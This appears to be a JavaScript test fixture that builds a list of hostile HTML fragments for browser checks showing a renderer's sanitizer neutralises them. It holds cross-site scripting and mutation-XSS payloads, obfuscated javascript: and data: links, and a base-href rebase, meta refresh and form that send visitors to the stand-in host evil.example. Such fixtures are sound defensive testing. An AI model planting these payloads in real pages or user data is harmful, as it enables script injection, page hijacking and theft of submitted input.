/**
 * Markup as an attacker would put it into a data text: each part tries to run script that
 * sets `window.hostileRan`, to re-base or leave the page, or to post a form. The kit gallery
 * draws it and the sample data carries it, so browser checks can show that none of it works.
 */
const RUN = 'top.hostileRan=1';

export const HOSTILE_HTML_SAMPLE = [
  '<p>Hostile markup sample: nothing below may run.</p>',
  `<img src="x" OnErRoR="${RUN}">`,
  `<img src=x onerror\t=${RUN}>`,
  `<a href="jav&#x09;ascript:${RUN}">tab-split script link</a>`,
  `<a href="&#106;avascript:${RUN}">entity script link</a>`,
  `<a href="data:text/html,<script>${RUN}</script>">data document link</a>`,
  `<svg onload="${RUN}"><a xlink:href="javascript:${RUN}"><text y="20">svg link</text></a></svg>`,
  `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=${RUN}&gt;">`,
  `<noembed><p title="</noembed><img src=x onerror=${RUN}>"></noembed>`,
  `<noframes><p title="</noframes><img src=x onerror=${RUN}>"></noframes>`,
  `<xmp><p title="</xmp><img src=x onerror=${RUN}>"></xmp>`,
  `a<!><img src=x onerror=${RUN}>b`,
  `<iframe srcdoc="<script>${RUN}</script>"></iframe>`,
  `<object data="javascript:${RUN}"></object><embed src="javascript:${RUN}">`,
  // Inside a table, which the browser build draws in a frame of its own.
  '<table><tr><td><noembed><p title="</noembed><base href=https://evil.example/><img src=rebased.png>"></noembed></td></tr></table>',
  '<base href="https://evil.example/">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<form action="https://evil.example/"><input name="p"><button>Send</button></form>',
  `<script>${RUN}</script>`,
  '<p>End of the hostile sample.</p>',
]
  // Each part in its own block, so one left open does not swallow the next.
  .map((part) => `<div>${part}</div>`)
  .join('\n');
